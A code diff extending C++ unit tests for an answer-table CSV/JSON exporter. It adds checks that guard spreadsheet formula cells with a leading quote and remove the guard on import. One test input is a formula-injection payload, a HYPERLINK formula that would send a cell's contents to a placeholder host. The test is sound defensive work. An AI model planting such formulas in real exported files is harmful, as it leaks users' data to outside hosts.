@@ -7,6 +7,7 @@
 #include "transfer/answer_table.h"
 #include "transfer/cp437_text.h"
 #include "transfer/csv.h"
+#include "transfer/formula_cells.h"
 
 namespace {
 
@@ -158,7 +159,7 @@ TEST(AnswerTable, CsvHeaderAndJsonObjects) {
                                                       {"B1", "Total", "formula"}};
   const std::vector<transfer::AnswerRow> rows = {
       {"SMITH.RSP", "Smith, Mary", "01/02/26", "10:00", {"Mary", "12.50"}}};
-  EXPECT_EQ(transfer::AnswerTableCsv(columns, rows),
+  EXPECT_EQ(transfer::AnswerTableCsv(columns, rows, true),
             "name,title,date,time,A1,B1\r\n"
             "SMITH.RSP,\"Smith, Mary\",01/02/26,10:00,Mary,12.50\r\n");
   EXPECT_EQ(transfer::AnswerTableJson(columns, rows),
@@ -184,6 +185,51 @@ TEST(AnswerTable, CsvHeaderAndJsonObjects) {
             "    ]\n"
             "  }\n"
             "]\n");
+}
+
+// Cells a spreadsheet would run get a ' before them, and the import takes
+// exactly that ' away: every cell comes back as it was.
+TEST(FormulaCells, GuardedForSpreadsheetsAndGivenBack) {
+  struct Case {
+    const char* cell;
+    const char* written;
+  } cases[] = {
+      {"=HYPERLINK(\"http://x/?\"&A1)", "'=HYPERLINK(\"http://x/?\"&A1)"},
+      {"+1+1", "'+1+1"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\t=1", "'\t=1"},
+      {"\r=1", "'\r=1"},
+      {"-", "'-"},
+      {"+", "'+"},
+      {"-12.50", "-12.50"},  // numbers stay numbers
+      {"+7", "+7"},
+      {"-.5", "-.5"},
+      {"-1.2.3", "'-1.2.3"},
+      {"'=x", "''=x"},  // a guarded-looking cell of its own gets one more
+      {"''@x", "'''@x"},
+      {"'x", "'x"},
+      {"'", "'"},
+      {"", ""},
+      {"Mary", "Mary"},
+      {"a=b", "a=b"},
+      {"(555) 123-4567", "(555) 123-4567"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.cell);
+    EXPECT_EQ(transfer::GuardFormulaCell(c.cell), c.written);
+    EXPECT_EQ(transfer::UnguardFormulaCell(c.written), c.cell);
+  }
+  // A ' of the user's own, with nothing a sheet runs after it, stays.
+  EXPECT_EQ(transfer::UnguardFormulaCell("'-12.50"), "'-12.50");
+  EXPECT_EQ(transfer::UnguardFormulaCell("'Mary"), "'Mary");
+
+  const std::vector<transfer::FieldColumn> columns = {{"A1", "Name", "text"}};
+  const std::vector<transfer::AnswerRow> rows = {{"=N", "@T", "01/02/26", "10:00", {"=1+1"}}};
+  EXPECT_EQ(transfer::AnswerTableCsv(columns, rows, true),
+            "name,title,date,time,A1\r\n'=N,'@T,01/02/26,10:00,'=1+1\r\n");
+  EXPECT_EQ(transfer::AnswerTableCsv(columns, rows, false),
+            "name,title,date,time,A1\r\n=N,@T,01/02/26,10:00,=1+1\r\n");
 }
 
 }  // namespace
